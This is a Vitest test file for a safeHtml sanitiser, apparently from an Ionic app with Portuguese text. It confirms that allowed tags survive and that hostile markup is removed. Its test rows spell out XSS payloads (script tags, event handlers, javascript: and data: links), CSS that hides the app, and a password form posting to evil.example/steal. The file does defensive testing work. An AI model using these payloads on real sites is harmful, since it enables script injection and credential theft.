// @vitest-environment jsdom
// happy-dom walks the parsed markup wrongly and lets scripts through, so this runs in jsdom.
import { describe, expect, it } from 'vitest';
import { safeHtml } from './safeHtml';

describe('safeHtml', () => {
  it.each([
    ['keeps emphasis', 'Abra no <strong>Safari</strong> ou <em>Chrome</em>.', 'Abra no <strong>Safari</strong> ou <em>Chrome</em>.'],
    ['keeps paragraphs and line breaks', '<p>Um</p><p>Dois<br>Três</p>', '<p>Um</p><p>Dois<br>Três</p>'],
    ['keeps lists', '<ul><li>a</li></ul><ol><li>b</li></ol>', '<ul><li>a</li></ul><ol><li>b</li></ol>'],
    ['keeps web links', '<a href="https://radio.example/x" title="Site">site</a>', '<a href="https://radio.example/x" title="Site">site</a>'],
    [
      'keeps mail and phone links',
      '<a href="mailto:a@radio.example">m</a><a href="tel:+5511999">t</a>',
      '<a href="mailto:a@radio.example">m</a><a href="tel:+5511999">t</a>',
    ],
    ['answers empty for nothing', undefined, ''],
  ])('%s', (_name, markup, expected) => {
    expect(safeHtml(markup)).toBe(expected);
  });

  // Each of these got through before, or would restyle, restructure or leave the app.
  it.each([
    ['a script', 'a<script>alert(1)</script>b', 'ab'],
    ['an event handler', '<strong onclick="alert(1)">x</strong>', '<strong>x</strong>'],
    ['a picture with a handler', '<img src="x.png" onerror="alert(1)">y', 'y'],
    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a script address in capitals and blanks', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['a data address', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a relative address', '<a href="/settings">x</a>', '<a>x</a>'],
    ['a style element after text, which hid the whole app', 'Oi<style>ion-app{visibility:hidden!important}</style>', 'Oi'],
    ['a style element first', '<style>*{display:none}</style>Oi', 'Oi'],
    ['a style attribute', '<span style="position:fixed;inset:0;background:red">Oi</span>', '<span>Oi</span>'],
    ['a class that borrows the app’s looks', '<p class="ion-hide" id="app">Oi</p>', '<p>Oi</p>'],
    [
      'a password form posting elsewhere',
      'Entre:<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Entrar</button></form>',
      'Entre:',
    ],
    ['a lone input', 'a<input value="x" autofocus>b', 'ab'],
    ['a text area', 'a<textarea>senha</textarea>b', 'ab'],
    ['a frame', 'a<iframe src="https://evil.example"></iframe>b', 'ab'],
    ['an object', 'a<object data="https://evil.example/x.swf"></object>b', 'ab'],
    ['a drawing with a script', 'a<svg><script>alert(1)</script><a href="https://x">y</a></svg>b', 'ab'],
    ['a base address for every link', '<base href="https://evil.example/">Oi', 'Oi'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">Oi', 'Oi'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">Oi', 'Oi'],
    ['a block that restructures', '<div><table><tr><td>Oi</td></tr></table></div>', 'Oi'],
    ['a target and a name on a link', '<a href="https://x.example/" target="_top" name="n">x</a>', '<a href="https://x.example/">x</a>'],
  ])('drops %s', (_name, markup, expected) => {
    // Three outcomes are mixed here. A refused attribute leaves its element and words, so the
    // positioned span is still a span. A refused element such as div or table leaves just its
    // words, here Oi. Scripts, styles, forms, text areas and drawings go together with their
    // content, which is why the password form leaves Entre: and not the button's Entrar. In the
    // address rows the link itself stays but loses its href, because /settings and data: do not
    // match the allowed schemes.
    expect(safeHtml(markup)).toBe(expected);
  });

  it('answers empty for a value that is not a text', () => {
    // The cast gets an object past the type check. safeHtml looks at typeof before it hands
    // anything to the sanitiser, so this toString is not called; without that check its bold text
    // could turn up in the result.
    expect(safeHtml({ toString: () => '<b>x</b>' } as unknown as string)).toBe('');
  });
});
